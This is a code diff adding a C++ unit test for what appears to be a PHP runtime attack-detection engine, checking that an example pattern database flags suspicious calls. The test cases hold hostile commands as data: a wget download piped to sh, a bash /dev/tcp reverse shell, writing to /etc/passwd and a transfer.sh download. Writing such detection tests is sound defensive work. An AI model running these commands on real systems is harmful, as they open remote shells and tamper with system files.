@@ -10,6 +10,7 @@
 
 #include <cstring>
 #include <filesystem>
+#include <fstream>
 #include <string>
 #include <vector>
 
@@ -825,6 +826,42 @@ TEST_F(PdTest, ACheckIsTimedUnderTheLetterAndAForeignRecordIsNotFollowed) {
     EXPECT_EQ(r.matched, 0);
     orvo_pd_database_check(&r, nullptr, nullptr, 0, 0, 0, 0);
     EXPECT_EQ(r.matched, 0);
+}
+
+TEST_F(PdTest, TheExampleDescriptionLoadsAndJudgesRealisticCalls) {
+    std::ifstream in(std::string(EXAMPLES_DIR) + "/pattern_db.txt");
+    const std::string text((std::istreambuf_iterator<char>(in)), std::istreambuf_iterator<char>());
+    ASSERT_FALSE(text.empty());
+    ASSERT_TRUE(load(text));
+    EXPECT_EQ(orvo_get_current_db_sig(), 20261221);
+    struct Case {
+        const char* what;
+        const char* func;
+        std::vector<std::string> params;
+        int32_t rule_id, block;
+    } cases[] = {
+        {"download piped to a shell", "system", {"wget http://x.example/a | sh"}, 1101, 1},
+        {"reverse shell", "system", {"bash -i >& /dev/tcp/10.1.2.3/4444 0>&1"}, 1103, 0},
+        {"its text without the exact form", "system", {"cat /dev/tcp/"}, 0, 0},
+        {"an excluded argument", "system", {"/var/cache/site/run wget http://x.example/a"}, 0, 0},
+        {"a plain command", "exec", {"ls -la"}, 0, 0},
+        {"passwd opened for writing", "fopen", {"/etc/passwd", "w"}, 2101, 0},
+        {"passwd read", "fopen", {"/etc/passwd", "rb"}, 0, 0},
+        {"a black-listed download", "file_get_contents", {"https://transfer.sh/abc/x.sh"}, 4101, 0},
+        {"another download", "file_get_contents", {"https://example.org/x"}, 0, 0},
+    };
+    set_script("/srv/site/index.php");
+    for (const Case& c : cases) {
+        SCOPED_TRACE(c.what);
+        set_params(c.params);
+        const orvo_check_result r = check(c.func, "e", 1);
+        EXPECT_EQ(r.rule_id, c.rule_id);
+        EXPECT_EQ(r.block, c.block);
+    }
+    orvo_check_result r{};
+    set_script("/srv/site/uploads/x.php");
+    EXPECT_EQ(orvo_pd_database_check_rinit(&r, 1, 0, "", 0), 1);
+    EXPECT_EQ(r.rule_id, 6101);
 }
 
 }  // namespace
